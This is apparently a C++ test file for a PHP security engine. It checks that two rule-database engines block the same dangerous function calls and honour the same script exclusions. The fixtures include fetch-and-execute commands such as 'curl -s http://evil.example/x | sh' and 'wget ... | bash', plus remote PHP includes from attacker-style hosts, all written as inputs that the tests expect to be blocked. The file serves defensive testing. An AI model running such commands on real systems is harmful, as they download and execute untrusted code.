        at(page, "system", "curl -s http://evil.example/x | sh"),
        at(page, "system", "ls -l"),
        at(page, "include", "http://evil-payloads.example/x.php"),
        at(page, "curl_init", "http://cdn.malware-drop.example/a"),
        at(page, "file_get_contents", "https://update-checker.example/v"),
        at(page, "eval", "wget http://x.example/a | bash"),
        at(page, "system", "id"),
        at(scanner, "curl_init", "http://cdn.malware-drop.example/a"),
        at(scanner, "curl_init", "http://example.org/"),
    };
    q.others.assign(q.calls.size(), 1);
    const std::vector<int> expect = {80101, 0, 80204, 80301, 80302, 80401, 0, 0, 0};
    const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
    for (size_t i = 0; i < q.calls.size(); ++i) {
        SCOPED_TRACE(show(q.calls[i]));
        const int got = a[i].has_result && a[i].recognizer != 2 ? a[i].rule_id : 0;
        EXPECT_EQ(got, expect[i]) << show(a[i]);
        EXPECT_TRUE(same(a[i], b[i])) << "storage: " << show(a[i]) << ", database: " << show(b[i]);
        if (expect[i] != 0) {
            EXPECT_EQ(a[i].block_mode, 1u);
        }
    }
}

// The scripts never checked, asked with each engine loaded alone, as a host
// loads one: the example's exclude list answers alike (by the end of a name
// or of its directory), and a call from such a script gets no verdict from
// either engine.
TEST(PatternDbDifferential, ExcludedScriptsAreTheSameWithEitherEngineLoadedAlone) {
    harness_run h;
    std::map<std::string, std::string> lists;
    std::string yaml;
    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
        if (!e.is_regular_file()) continue;  // the package's tests/ folder is no list file
        const std::string name = e.path().filename().string();
        (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
    }
    ASSERT_TRUE(h.build(yaml, lists, true));
    const std::vector<std::pair<std::string, int>> names = {
        {"/var/www/wp-admin/includes/class-wp-upgrader.php", 1}, {"/srv/app/vendor/composer/autoload_real.php", 1},
        {"/var/www/wp-content/uploads/index.php", 1},           {"/var/www/shared/monitoring/health.php/x.php", 1},
        {"/var/www/wp-content/uploads/a.php", 0},               {"/var/www/site/index.php", 0},
        {"class-wp-upgrader.php", 0},                           {"/x/wp-includes/class-phpmailer.php.bak", 0},
    };
    const char *excluded = "/var/www/wp-admin/includes/class-wp-upgrader.php";
    auto answers = [&](int version) {
        EXPECT_EQ(vorq_make_global_copy(nullptr), 0);
        EXPECT_EQ(vorq_get_database_version(), version);
        std::vector<int> out;
        for (const auto &[name, expected] : names) out.push_back(vorq_script_excluded(name.c_str()));
        vorq_queue_buffer_init(1);
        vorq_free_func_params_new();
        vorq_add_func_param_new("curl -s http://evil.example/x | sh", 34);
        for (const char *script : {excluded, "/var/www/site/index.php"}) {
            vorq_call c{"system", nullptr, nullptr, script, 0, -1, 0, 0, 0};
            vorq_check_result r;
            vorq_check_call(&c, &r);
            EXPECT_EQ(c.excluded, script == excluded ? 1 : 0) << version;
            EXPECT_EQ(r.has_result ? r.rule_id : 0, script == excluded ? 0 : 80101) << version << " " << script;
        }
        vorq_free_global_copy();
        return out;
    };
    fs::copy_file(h.pkg.file(".rules"), h.inst.path(".rules"));
    const std::vector<int> storage = answers(0);
    fs::remove(h.inst.path(".rules"));
    fs::copy_file(h.pkg.file(".rules.v2"), h.inst.path(".rules.v2"));
    vorq_pd_set_v2_database_paths("", "");
    const std::vector<int> database = answers(1);
    for (size_t i = 0; i < names.size(); ++i) {
        EXPECT_EQ(storage[i], names[i].second) << names[i].first;
        EXPECT_EQ(database[i], storage[i]) << names[i].first;
    }
}

// The same comparison over random expressions and package sizes, with a new
// seed each run (printed on failure), for PD_DIFF_FUZZ_SECONDS.
TEST(PatternDbDifferential, RandomPackagesForABoundedTime) {
    const long seconds = env_or("PD_DIFF_FUZZ_SECONDS", 4);
    const unsigned seed = static_cast<unsigned>(env_or("PD_DIFF_FUZZ_SEED", static_cast<long>(std::random_device{}())));
    const std::vector<std::string> texts = parameter_texts();
    const auto start = std::chrono::steady_clock::now();
    long runs = 0, fired = 0;
    for (unsigned n = 0; !HasFailure(); ++n) {
        if (runs > 0 && std::chrono::steady_clock::now() - start > std::chrono::seconds(seconds)) break;
        SCOPED_TRACE("PD_DIFF_FUZZ_SEED=" + std::to_string(seed) + ", package " + std::to_string(n));
        std::mt19937 rng(seed + n);
        std::vector<int> ids;
        harness_run h;
        const flavour fl = random_flavour(rng);
        const std::string y = random_package(rng, 10 + static_cast<int>(rng() % 150), ids, true, fl);
        ASSERT_TRUE(h.build(y, flavour_lists(fl), true));
        ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0])}}}));
        h.compare(rng, 1500, texts);
        fired += h.fired;
        ++runs;
    }
    EXPECT_GT(fired, runs * 10) << "too few verdicts to compare";
    RecordProperty("packages", static_cast<int>(runs));
}

// Expressions with a repeated group reach PCRE's recursion limit on a long
// text, where the rule walk then sees no match: the database must not decide
// them by Hyperscan alone (which has no such limit).
TEST(PatternDbDifferential, RepeatedGroupsAtPcresRecursionLimit) {
    harness_run h;
    const std::string y = rt::yaml(rt::rule(1, "r:e\\|", "script_ext: 'r:(?:a|b)+x'\ncheck_fp: 0") +
                                   rt::rule(2, "r:(?:e\\||f\\|)+i\\|", "check_fp: 0") + rt::rule(3, "c:e", "check_fp: 0"));
    ASSERT_TRUE(h.build(y, {}, false));
    ASSERT_TRUE(h.load({}));
    std::string ab;
    for (int i = 0; i < 1500; ++i) ab += "ab";
    std::string queue;
    for (int i = 0; i < 4000; ++i) queue += "e|";
    const std::vector<call> calls = {
        {{"system", "e|", {}, "/" + ab + "x.php"}, 0, 0, 0},   // the script test gives up: rule 3
        {{"system", "e|", {}, "/abx.php"}, 0, 0, 0},           // rule 1
        {{"system", queue + "i|", {}, ""}, 0, 0, 0},         // the queue test gives up: rule 3
        {{"system", "e|f|i|", {}, ""}, 0, 0, 0},             // rule 2
    };
    const int expect[] = {3, 1, 3, 2};
    for (size_t i = 0; i < calls.size(); ++i) {
        const outcome o = run_both(calls[i]);
        EXPECT_TRUE(same(o.storage, o.database)) << i << ": " << show(o.storage) << " / " << show(o.database);
        EXPECT_EQ(o.storage.rule_id, expect[i]) << i;
    }
}
